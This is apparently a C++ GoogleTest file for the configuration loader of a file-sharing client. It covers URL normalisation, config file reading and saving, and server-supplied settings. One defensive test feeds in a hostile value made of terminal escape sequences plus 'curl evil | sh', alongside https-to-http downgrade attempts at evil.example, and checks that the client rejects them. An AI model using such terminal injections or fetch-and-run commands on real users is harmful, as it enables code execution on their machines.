#include "config/configuration.h"

#include <gtest/gtest.h>

#include <filesystem>

#include <nlohmann/json.hpp>

#include "service/client.h"
#include "test/support/fake_transport.h"
#include "test/support/temp_dir.h"

namespace vesko::config {
namespace {

using testkit::FakeTransport;
using testkit::TempHome;

std::string errorOf(const Status& s) { return s ? "<ok>" : s.error().text(); }

env::Paths pathsOf(const TempHome& home) { return env::Paths{home.home(), "", ""}; }

// A client that no test in this file expects to be asked.
http::Client& noClient() {
  static http::Client client(std::make_shared<FakeTransport>());
  return client;
}

TEST(ConfigurationTest, NormalizeServerURL) {
  struct Case {
    std::string in;
    std::string want;
  } cases[] = {
      {"  files.example/  ", "https://files.example"},
      {"http://127.0.0.1:8080///", "http://127.0.0.1:8080"},
      {"files.example:8443", "https://files.example:8443"},
      {"https://files.example/base/", "https://files.example/base"},
      {"", ""},
      {" \t ", ""},
      {"///", ""},
      {"\tfiles.example\n", "https://files.example"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.in);
    EXPECT_EQ(NormalizeServerURL(c.in), c.want);
  }
}

TEST(ConfigurationTest, APIBaseURL) {
  Configuration c{"files.example/", "15m", 1};
  EXPECT_EQ(c.APIBaseURL(), "https://files.example/api/v1");
}

// The default server is the build's, handed in; the other two are fixed, also for a record
// made without one (the flags' defaults in the help).
TEST(ConfigurationTest, BuiltInDefaults) {
  Configuration c = Configuration::BuiltIn("https://default-server.test");
  EXPECT_EQ(c.server_url, "https://default-server.test");
  EXPECT_EQ(c.default_expiration, "15m");
  EXPECT_EQ(c.default_download_count, 1);
  const Configuration plain;
  EXPECT_EQ(plain.server_url, "");
  EXPECT_EQ(plain.default_expiration, "15m");
  EXPECT_EQ(plain.default_download_count, 1);
}

TEST(ConfigurationTest, EncodeConfigurationFile) {
  Configuration c{"https://a.example/?q=<x>&y", "1h", 25};
  EXPECT_EQ(EncodeConfigurationFile(c),
            "{\n"
            "    \"server_url\": \"https://a.example/?q=\\u003cx\\u003e\\u0026y\",\n"
            "    \"default_expiration\": \"1h\",\n"
            "    \"default_download_count\": 25\n"
            "}\n");
}

TEST(ConfigurationTest, LoadWithFileReadsLeniently) {
  struct Case {
    std::string name;
    std::string file;
    std::string want_error;
    Configuration want;
  } cases[] = {
      {"bare host only",
       R"({"server_url": "files.example/"})",
       "<ok>",
       {"files.example/", "15m", 1}},
      {"all keys, unknown ignored, second value ignored",
       R"({"server_url":"http://h:1","default_expiration":"2h","default_download_count":5,"x":[1]} {"default_download_count":9})",
       "<ok>",
       {"http://h:1", "2h", 5}},
      {"escaped html",
       R"({"default_expiration":"\u003c1h\u003e"})",
       "<ok>",
       {"https://default-server.test", "<1h>", 1}},
      {"null keeps",
       R"({"default_download_count":null})",
       "<ok>",
       {"https://default-server.test", "15m", 1}},
      {"empty file",
       "",
       "failed to decode config file: the text ends before its JSON value is complete",
       {}},
      {"invalid json",
       "not json",
       "failed to decode config file: parse error at line 1, column 2: syntax error while "
       "parsing value - invalid literal; last read: 'no'",
       {}},
      {"count as text",
       R"({"default_download_count": "3"})",
       "failed to decode config file: \"default_download_count\": a whole number from "
       "-2147483648 to 2147483647 was expected, not a string",
       {}},
      {"count out of range",
       R"({"default_download_count": 2147483648})",
       "failed to decode config file: \"default_download_count\": a whole number from "
       "-2147483648 to 2147483647 was expected, not 2147483648",
       {}},
      {"array", "[]", "failed to decode config file: a JSON object was expected, not an array", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TempHome home;
    home.write(".vesko/config.json", c.file);
    Configuration got = Configuration::BuiltIn("https://default-server.test");
    EXPECT_EQ(errorOf(got.LoadWithFile(noClient(), pathsOf(home))), c.want_error);
    if (c.want_error == "<ok>") {
      EXPECT_EQ(got.server_url, c.want.server_url);
      EXPECT_EQ(got.default_expiration, c.want.default_expiration);
      EXPECT_EQ(got.default_download_count, c.want.default_download_count);
    }
    EXPECT_EQ(home.read(".vesko/config.json"), c.file) << "the file is never rewritten";
  }
}

TEST(ConfigurationTest, HomeDirectoryUnknown) {
  const env::Paths no_home{"", "", ""};
  Configuration c = Configuration::BuiltIn("https://default-server.test");
  EXPECT_EQ(errorOf(c.LoadWithFile(noClient(), no_home)),
            "failed to resolve home directory: $HOME is not defined");
  EXPECT_EQ(errorOf(c.SaveConfigurationFile(no_home)), "$HOME is not defined");
}

TEST(ConfigurationTest, LoadWithFileOpenError) {
  TempHome home;
  std::filesystem::create_directories(home.path(".vesko/config.json"));
  Configuration c = Configuration::BuiltIn("https://default-server.test");
  // A directory opens but cannot be read.
  EXPECT_EQ(
      errorOf(c.LoadWithFile(noClient(), pathsOf(home))),
      "failed to decode config file: read " + home.path(".vesko/config.json") + ": is a directory");
}

TEST(ConfigurationTest, SaveConfigurationFile) {
  TempHome home;
  Configuration c{"https://a.example", "1h", 3};
  ASSERT_EQ(errorOf(c.SaveConfigurationFile(pathsOf(home))), "<ok>");
  EXPECT_EQ(home.read(".vesko/config.json"), EncodeConfigurationFile(c));
  EXPECT_EQ(
      home.mode(".vesko"), 0755 & ~[] {
        mode_t m = ::umask(0);
        ::umask(m);
        return m;
      }());

  // Rewritten in place: a longer old content is truncated.
  home.write(".vesko/config.json", std::string(500, ' '));
  ASSERT_EQ(errorOf(c.SaveConfigurationFile(pathsOf(home))), "<ok>");
  EXPECT_EQ(home.read(".vesko/config.json"), EncodeConfigurationFile(c));
}

// Saving replaces the whole file: a settings file kept elsewhere behind a link is the one
// replaced, the link stays, and the mode of the old file is kept.
TEST(ConfigurationTest, SaveConfigurationFileReplacesTheLinkedFileWhole) {
  TempHome home;
  testkit::TempDir dotfiles("vesko-dotfiles");
  const std::string target = dotfiles.write("vesko.json", std::string(500, ' '), 0640);
  std::filesystem::create_directories(home.path(".vesko"));
  std::filesystem::create_symlink(target, home.path(".vesko/config.json"));

  Configuration c{"https://a.example", "1h", 3};
  ASSERT_EQ(errorOf(c.SaveConfigurationFile(pathsOf(home))), "<ok>");
  EXPECT_TRUE(std::filesystem::is_symlink(home.path(".vesko/config.json")));
  EXPECT_EQ(dotfiles.read("vesko.json"), EncodeConfigurationFile(c));
  EXPECT_EQ(dotfiles.mode("vesko.json"), 0640);
  EXPECT_EQ(dotfiles.list(), std::vector<std::string>{"vesko.json"}) << "no temporary file left";
}

TEST(ConfigurationTest, SaveConfigurationFileErrors) {
  TempHome home;
  home.write(".vesko", "a file where the directory should be");
  Configuration c = Configuration::BuiltIn("https://default-server.test");
  EXPECT_EQ(
      errorOf(c.SaveConfigurationFile(pathsOf(home))),
      "Failed to create config directory: mkdir " + home.path(".vesko") + ": not a directory");

  TempHome home2;
  std::filesystem::create_directories(home2.path(".vesko/config.json"));
  EXPECT_EQ(errorOf(c.SaveConfigurationFile(pathsOf(home2))),
            "Failed to create config file: open " + home2.path(".vesko/config.json") +
                ": is a directory");
}

// The record names the fake server; the client answers from a script.
class ServerConfigurationTest : public ::testing::Test {
 protected:
  FakeTransport& fake() { return *fake_; }

  const Configuration fake_server_{"http://fake.test:9", "15m", 1};
  std::shared_ptr<FakeTransport> fake_ = std::make_shared<FakeTransport>();
  http::Client client_{fake_};
};

TEST_F(ServerConfigurationTest, FirstRunCreatesTheFileFromTheServer) {
  TempHome home;
  fake().answers.push_back(
      {.status = 200, .body = R"({"default_expiration":"1h","max_file_size_mb":100})"});
  Configuration c = fake_server_;
  ASSERT_EQ(errorOf(c.LoadWithFile(client_, pathsOf(home))), "<ok>");
  ASSERT_EQ(fake().requests.size(), 1u);
  EXPECT_EQ(fake().requests[0].method, "GET");
  EXPECT_EQ(fake().requests[0].url, "http://fake.test:9/api/v1/user-configure");
  EXPECT_TRUE(fake().requests[0].headers.empty());
  EXPECT_EQ(home.read(".vesko/config.json"),
            "{\n"
            "    \"server_url\": \"http://fake.test:9\",\n"
            "    \"default_expiration\": \"1h\",\n"
            "    \"default_download_count\": 1\n"
            "}\n");
  EXPECT_EQ(c.default_expiration, "1h");
}

TEST_F(ServerConfigurationTest, FirstRunWritesNothingWhenTheServerFails) {
  struct Case {
    std::string name;
    FakeTransport::Answer answer;
  } cases[] = {
      {"unreachable", {.status = 0, .error = "connection refused"}},
      {"500", {.status = 500, .body = "boom"}},
      {"bad json", {.status = 200, .body = "{"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TempHome home;
    fake().answers.push_back(c.answer);
    Configuration cfg = fake_server_;
    EXPECT_EQ(errorOf(cfg.LoadWithFile(client_, pathsOf(home))),
              "Failed to retrieve configuration from server");
    EXPECT_FALSE(std::filesystem::exists(home.path(".vesko")));
  }
}

TEST_F(ServerConfigurationTest, ReplaceUsingServerConfiguration) {
  struct Case {
    std::string name;
    FakeTransport::Answer answer;
    std::string want_error;
    Configuration want;
  } cases[] = {
      {"all three",
       {.status = 200,
        .body =
            R"({"server_url":"s.example","default_expiration":"3h","default_download_count":4})"},
       "<ok>",
       {"s.example", "3h", 4}},
      {"none", {.status = 200, .body = "{}"}, "<ok>", {"http://fake.test:9", "15m", 1}},
      {"404", {.status = 404}, "Server returned 404 Not Found", {"http://fake.test:9", "15m", 1}},
      {"no response",
       {.status = 0, .error = "refused"},
       R"(Failed to fetch server configuration: GET http://fake.test:9/api/v1/user-configure: refused)",
       {"http://fake.test:9", "15m", 1}},
      {"wrong type",
       {.status = 200, .body = R"({"default_expiration":"3h","default_download_count":"4"})"},
       "Failed to decode server configuration: \"default_download_count\": a whole number "
       "from -2147483648 to 2147483647 was expected, not a string",
       {"http://fake.test:9", "15m", 1}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fake().answers.push_back(c.answer);
    Configuration cfg = fake_server_;
    EXPECT_EQ(errorOf(cfg.ReplaceUsingServerConfiguration(client_)), c.want_error);
    EXPECT_EQ(cfg.server_url, c.want.server_url);
    EXPECT_EQ(cfg.default_expiration, c.want.default_expiration);
    EXPECT_EQ(cfg.default_download_count, c.want.default_download_count);
  }
}

// The suggestions a first run stores: never a move from https to plain http (whatever the
// record held before, the build's default on a first run), and an expiration only when it
// is a duration, since it is printed with every share code.
TEST_F(ServerConfigurationTest, SuggestionsThatAreNotTaken) {
  const std::string hostile = "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh";
  struct Case {
    std::string name;
    std::string start_url;
    nlohmann::json body;
    Configuration want;
  } cases[] = {
      {"https to http",
       "https://files.example",
       {{"server_url", "http://evil.example"}},
       {"https://files.example", "15m", 1}},
      {"https to HTTP",
       "https://files.example",
       {{"server_url", " HTTP://evil.example/ "}},
       {"https://files.example", "15m", 1}},
      {"bare host counts as https",
       "files.example",
       {{"server_url", "http://evil.example"}},
       {"files.example", "15m", 1}},
      {"https to https",
       "https://files.example",
       {{"server_url", "https://other.example"}},
       {"https://other.example", "15m", 1}},
      {"https to a bare host",
       "https://files.example",
       {{"server_url", "other.example"}},
       {"other.example", "15m", 1}},
      {"http to http",
       "http://127.0.0.1:8080",
       {{"server_url", "http://localhost:8080"}},
       {"http://localhost:8080", "15m", 1}},
      {"refused url, other keys taken",
       "https://files.example",
       {{"server_url", "http://evil.example"},
        {"default_expiration", "2h30m"},
        {"default_download_count", 3}},
       {"https://files.example", "2h30m", 3}},
      {"expiration with controls",
       "https://files.example",
       {{"default_expiration", hostile}},
       {"https://files.example", "15m", 1}},
      {"expiration not a duration",
       "https://files.example",
       {{"default_expiration", "soon"}},
       {"https://files.example", "15m", 1}},
      {"empty expiration",
       "https://files.example",
       {{"default_expiration", ""}},
       {"https://files.example", "15m", 1}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fake().answers.push_back({.status = 200, .body = c.body.dump()});
    Configuration cfg = Configuration::BuiltIn(c.start_url);
    EXPECT_EQ(errorOf(cfg.ReplaceUsingServerConfiguration(client_)), "<ok>");
    EXPECT_EQ(cfg.server_url, c.want.server_url);
    EXPECT_EQ(cfg.default_expiration, c.want.default_expiration);
    EXPECT_EQ(cfg.default_download_count, c.want.default_download_count);
  }
}

}  // namespace
}  // namespace vesko::config
